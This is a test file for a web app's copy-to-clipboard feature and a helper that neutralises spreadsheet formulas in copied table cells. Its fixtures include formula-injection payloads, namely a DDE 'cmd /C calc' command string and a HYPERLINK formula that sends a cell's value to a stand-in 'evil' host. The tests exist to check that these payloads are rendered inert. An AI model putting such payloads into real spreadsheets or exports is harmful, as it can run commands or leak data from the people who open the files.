import { afterEach, describe, expect, it } from 'vitest';
import { setGlobalContext } from '../lib/context';
import { CopyToClipboard, NO_CLIPBOARD, PASTE_YOURSELF } from './clipboard';
import { neutraliseFormula } from './formula';

describe('spreadsheet formulas in what staff copy', () => {
  it.each([
    ['=HYPERLINK("http://x","y")', `'=HYPERLINK("http://x","y")`],
    ['+1+cmd|" /C calc"!A0', `'+1+cmd|" /C calc"!A0`],
    ['-2+3', `'-2+3`],
    ['@SUM(A1)', `'@SUM(A1)`],
    ['\t=1', `'\t=1`],
    ['\r=1', `'\r=1`],
    // Plain numbers stay numbers; a sign or mark inside the text is harmless.
    ['-12', '-12'],
    ['+3.5', '+3.5'],
    ['a=b', 'a=b'],
    ['', ''],
  ])('%j becomes %j', (text, safe) => {
    expect(neutraliseFormula(text)).toBe(safe);
  });
});

describe('CopyToClipboard', () => {
  afterEach(() => {
    setGlobalContext(globalThis);
    document.body.innerHTML = '';
  });

  function page(write: (items: ClipboardItem[]) => Promise<void>) {
    const alerts: string[] = [];
    const items: Record<string, Blob>[] = [];
    class Item {
      constructor(readonly parts: Record<string, Blob>) {
        items.push(parts);
      }
    }
    const win = {
      document,
      alert: (m: string) => alerts.push(m),
      navigator: { clipboard: { write } },
      ClipboardItem: Item,
    };
    setGlobalContext(win);
    return { alerts, items };
  }

  it('puts no live formula on the clipboard, as markup or as text', async () => {
    document.body.innerHTML = `<table id="t"><caption>Report 7</caption><tbody>
      <tr><th>Name</th><td> =HYPERLINK("http://evil/?"&amp;A1,"x") </td></tr>
      <tr><th>Narrative</th><td><b>@cmd</b></td></tr>
      <tr><th>Files</th><td>-1</td></tr></tbody></table>`;
    const { alerts, items } = page(() => Promise.resolve());
    expect(await CopyToClipboard('t')).toBe(true);
    const [parts] = items;
    const html = await parts!['text/html']!.text();
    const text = await parts!['text/plain']!.text();
    expect(text).toBe(
      `Report 7\nName\t'=HYPERLINK("http://evil/?"&A1,"x")\nNarrative\t'@cmd\nFiles\t-1`,
    );
    const copy = new DOMParser().parseFromString(html, 'text/html');
    const cells = Array.from(copy.querySelectorAll('td'), (td) => td.textContent);
    expect(cells).toEqual([`'=HYPERLINK("http://evil/?"&A1,"x")`, `'@cmd`, '-1']);
    // The page's own table is left as it was.
    expect(document.querySelector('td')?.textContent).toContain(' =HYPERLINK');
    expect(alerts).toEqual([PASTE_YOURSELF]);
  });

  it('does not ask to paste when the clipboard was refused', async () => {
    document.body.innerHTML = '<table id="t"><tr><td>a</td></tr></table>';
    const { alerts } = page(() => Promise.reject(new DOMException('denied', 'NotAllowedError')));
    expect(await CopyToClipboard('t')).toBe(false);
    expect(alerts).toEqual([NO_CLIPBOARD]);
  });
});
